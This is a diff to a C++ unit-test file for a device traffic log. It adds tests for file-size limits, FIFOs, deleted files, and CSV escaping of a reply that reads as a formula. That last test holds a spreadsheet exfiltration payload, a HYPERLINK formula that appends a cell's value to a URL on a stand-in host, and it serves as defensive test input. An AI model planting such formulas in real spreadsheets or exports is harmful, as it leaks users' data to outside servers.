@@ -3,12 +3,19 @@
 // text when it cannot be opened or written.
 #include "traffic/traffic_log.h"
 
+#include <fcntl.h>
+#include <sys/resource.h>
+#include <sys/stat.h>
 #include <unistd.h>
 
+#include <atomic>
+#include <chrono>
+#include <csignal>
 #include <cstdlib>
 #include <filesystem>
 #include <fstream>
 #include <string>
+#include <thread>
 #include <vector>
 
 #include "protocol/request_builders.h"
@@ -119,6 +126,18 @@ TEST_F(TrafficLogTest, SavedAndCopiedRowsKeepTheirColumns) {
             "\"设备标识 say \"\"hi\"\", ok  ，版本 1.0\"\n");
 }
 
+// An ASCII reply's characters go into the frame cell as they came: in CSV a cell
+// that a spreadsheet would take for a formula stays text; copied rows stay plain.
+TEST_F(TrafficLogTest, AReplyThatReadsAsAFormulaStaysTextInCsvAndPlainWhenCopied) {
+  const std::string formula = "=HYPERLINK(\"http://x/?leak=\"&A2,\"details\")";
+  record.RequestWritten(WireAscii({5, 17}), true, 21);
+  record.ReplyRead(B(formula.begin(), formula.end()), static_cast<int>(formula.size()), true, false);
+  const std::string csv = CsvLine(record.at(1));
+  EXPECT_NE(csv.find(",\"'=HYPERLINK(\"\"http://x/?leak=\"\"&A2,\"\"details\"\")\","), std::string::npos) << csv;
+  const std::string copied = TabLine(record.at(1));
+  EXPECT_NE(copied.find("\t" + formula + "\t"), std::string::npos) << copied;
+}
+
 TEST_F(TrafficLogTest, EveryEntryIsAppendedAsOneLine) {
   const std::string path = dir + "/line.log";
   { std::ofstream(path) << "earlier run\n"; }
@@ -144,21 +163,83 @@ TEST_F(TrafficLogTest, AFolderThatDoesNotExistStopsTheLogWithAStatusText) {
   EXPECT_FALSE(std::filesystem::exists(dir + "/missing"));
 }
 
-TEST_F(TrafficLogTest, AFullDiskStopsTheLogAtTheFirstLineAndTheLinkGoesOn) {
-  if (!std::filesystem::exists("/dev/full")) GTEST_SKIP() << "no /dev/full";
-  TrafficLog log("/dev/full", t.Form1.Text6);
+// A file size limit (ulimit -f) the log runs into: the line that does not fit is taken
+// back out, every line in the file is whole, the status line says why, and the
+// exchange goes on. The programs ignore the signal the limit raises, as here.
+TEST_F(TrafficLogTest, AFileSizeLimitStopsTheLogAtAWholeLineAndTheLinkGoesOn) {
+  const std::string path = dir + "/line.log";
+  { std::ofstream(path) << "earlier run\n"; }
+  TrafficLog log(path, t.Form1.Text6);
   ASSERT_TRUE(log.writing());
   record.AddListener([&log](const TrafficEntry& e) { log.Append(e); });
+  rlimit before{};
+  ::getrlimit(RLIMIT_FSIZE, &before);
+  void (*handler)(int) = std::signal(SIGXFSZ, SIG_IGN);
+  rlimit limit = before;
+  limit.rlim_cur = 12 + 100;  // the first line and part of the second, cut inside a character
+  ::setrlimit(RLIMIT_FSIZE, &limit);
   GetModState(t);
-  EXPECT_FALSE(log.writing());
-  EXPECT_EQ(t.Form1.Text6.Text, "通讯记录文件 /dev/full 无法写入：磁盘已满，已停止记录");
-  // The exchange itself went on as ever.
-  EXPECT_TRUE(t.Form1.timMscon.Enabled);
-  EXPECT_EQ(port.written.size(), 1u);
   port.waiting = WireRtu({5, 3, 1, 0});
   Comm1_OnComm(t);
-  EXPECT_EQ(t.Form1.Text6.Text, "取运行状态成功");
+  ::setrlimit(RLIMIT_FSIZE, &before);
+  std::signal(SIGXFSZ, handler);
+
+  EXPECT_FALSE(log.writing());
+  EXPECT_EQ(log.failure(), "通讯记录文件 " + path + " 无法写入：文件太大，已停止记录");
+  EXPECT_EQ(t.Form1.Text6.Text, "取运行状态成功") << "the exchange went on";
   EXPECT_EQ(record.size(), 2u);
+  EXPECT_EQ(Lines(path), std::vector<std::string>{"earlier run"});
+  EXPECT_EQ(std::filesystem::file_size(path), 12u);
+}
+
+// Only a regular file takes the log, and nothing that is not one is waited for: a FIFO
+// nobody reads would hold the program in its open for good, one somebody reads, or a
+// device, would take lines in part or go away. Each is refused at once, with the reason.
+TEST_F(TrafficLogTest, WhatIsNoRegularFileIsRefusedAtOnce) {
+  const std::string lonely = dir + "/lonely.fifo", read = dir + "/read.fifo";
+  ASSERT_EQ(::mkfifo(lonely.c_str(), 0644), 0);
+  ASSERT_EQ(::mkfifo(read.c_str(), 0644), 0);
+  const int reader = ::open(read.c_str(), O_RDONLY | O_NONBLOCK);
+  ASSERT_GE(reader, 0);
+  // Should the log open the lonely FIFO the blocking way, a reader comes after a while
+  // and lets the test end, failed.
+  std::atomic<bool> done{false};
+  std::thread rescue([&] {
+    for (int i = 0; i < 300 && !done; ++i) std::this_thread::sleep_for(std::chrono::milliseconds(10));
+    if (!done) ::close(::open(lonely.c_str(), O_RDONLY | O_NONBLOCK));
+  });
+  for (const std::string& path : {lonely, read, std::string("/dev/null"), dir}) {
+    SCOPED_TRACE(path);
+    const auto start = std::chrono::steady_clock::now();
+    TrafficLog log(path, t.Form1.Text6);
+    EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(1));
+    EXPECT_FALSE(log.writing());
+    const std::string why = path == dir ? "这是一个文件夹" : "不是普通文件";
+    EXPECT_EQ(t.Form1.Text6.Text, "通讯记录文件 " + path + " 无法打开：" + why + "，已停止记录");
+  }
+  done = true;
+  rescue.join();
+  char byte;
+  EXPECT_LE(::read(reader, &byte, 1), 0);
+  ::close(reader);
+}
+
+// The file is deleted while the log runs: the next entry finds it gone and says so,
+// rather than go on into a file nobody can open.
+TEST_F(TrafficLogTest, AFileDeletedWhileLoggingStopsTheLogWithAText) {
+  const std::string path = dir + "/line.log";
+  TrafficLog log(path, t.Form1.Text6);
+  record.AddListener([&log](const TrafficEntry& e) { log.Append(e); });
+  GetModState(t);
+  ASSERT_EQ(Lines(path).size(), 1u);
+  std::filesystem::remove(path);
+  port.waiting = WireRtu({5, 3, 1, 0});
+  Comm1_OnComm(t);
+  EXPECT_FALSE(log.writing());
+  EXPECT_EQ(log.failure(), "通讯记录文件 " + path + " 已被删除，已停止记录");
+  EXPECT_EQ(t.Form1.Text6.Text, log.failure());
+  EXPECT_EQ(record.size(), 2u) << "the exchange went on";
+  EXPECT_FALSE(std::filesystem::exists(path));
 }
 
 }  // namespace
